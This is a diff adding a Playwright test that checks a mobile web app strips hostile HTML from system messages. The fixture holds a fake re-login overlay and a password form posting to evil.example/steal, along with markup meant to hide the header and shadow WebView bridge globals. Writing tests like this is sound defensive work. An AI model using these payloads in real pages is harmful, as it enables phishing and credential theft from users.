@@ -177,6 +177,40 @@ test.describe('system messages', () => {
     expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(375)
   })
 
+  test('message markup stays content: no overlay, no form, no name that shadows the host', async ({ page, mock }) => {
+    const picture = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=='
+    const hostile =
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>' +
+      '<div class="van-overlay">遮罩</div>' +
+      '<style>.van-nav-bar { display: none }</style>' +
+      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>' +
+      `<img id="WebViewJavascriptBridge" name="AndroidHost" src="${picture}" alt="配图">` +
+      '<a href="#/login">重新登录</a>'
+    await mock.script('MSG_LIST', {
+      body: {
+        status: 1,
+        page: { list: [{ id: 'h1', isRead: '0', createDate: '2024-05-01 08:00:00', sysMessage: { title: '账户通知', content: hostile } }], totalPage: 1, count: 1 },
+      },
+    })
+    await page.goto('/#/message')
+    await page.getByText('账户通知', { exact: true }).tap()
+    await expect(page).toHaveURL(/#\/MessageDetail$/)
+    const content = page.locator('.message__content')
+    await expect(content.getByAltText('配图')).toBeVisible()
+    await expect(content).toContainText('请重新登录')
+    await expect(page.locator('form, input[type="password"], .message__content button')).toHaveCount(0)
+    await expect(content.locator('[style], [class], [id], [name], style')).toHaveCount(0)
+    expect(await page.evaluate(() => [typeof (window as unknown as Record<string, unknown>).WebViewJavascriptBridge, typeof (window as unknown as Record<string, unknown>).AndroidHost]))
+      .toEqual(['undefined', 'undefined'])
+    await expect(content.getByText('重新登录', { exact: true })).not.toHaveAttribute('href')
+
+    // the header is neither covered nor hidden: its back arrow still takes the user back
+    await expect(page.getByText('消息', { exact: true })).toBeVisible()
+    await page.waitForTimeout(600)
+    await page.getByRole('button', { name: '返回' }).tap()
+    await expect(page).toHaveURL(/#\/message$/)
+  })
+
   test('message markup never runs', async ({ page, mock, expectFailedRequests }) => {
     // the picture of the markup points nowhere, so that its error handler would fire
     expectFailedRequests()
